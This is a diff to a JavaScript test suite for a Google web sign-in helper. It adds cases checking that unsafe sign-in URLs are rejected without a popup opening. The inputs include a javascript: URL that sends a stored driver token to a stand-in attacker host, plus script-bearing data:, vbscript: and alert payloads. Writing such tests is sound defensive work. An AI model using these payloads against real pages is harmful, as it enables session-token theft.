@@ -74,6 +74,19 @@ describe('webGoogleIdToken', () => {
     await expect(token).resolves.toBe('good');
   });
 
+  it.each([
+    'javascript:fetch("https://evil.example/?t="+localStorage.driver_token)',
+    'JAVASCRIPT:alert(1)',
+    'data:text/html,<script>opener.alert(1)</script>',
+    'http://root.example/google',
+    'vbscript:msgbox(1)',
+    '//',
+  ])('fails the sign-in without opening a window for %j', async (address) => {
+    const { win } = fakeWindow({ closed: false });
+    await expect(webGoogleIdToken({ google_web_url: address }, win)).rejects.toMatchObject({ code: 'failed' });
+    expect(win.open).not.toHaveBeenCalled();
+  });
+
   it('fails as blocked when no window opens', async () => {
     const { win } = fakeWindow(null);
     await expect(webGoogleIdToken({ google_web_url: PAGE }, win)).rejects.toMatchObject({ code: 'popup_blocked' });
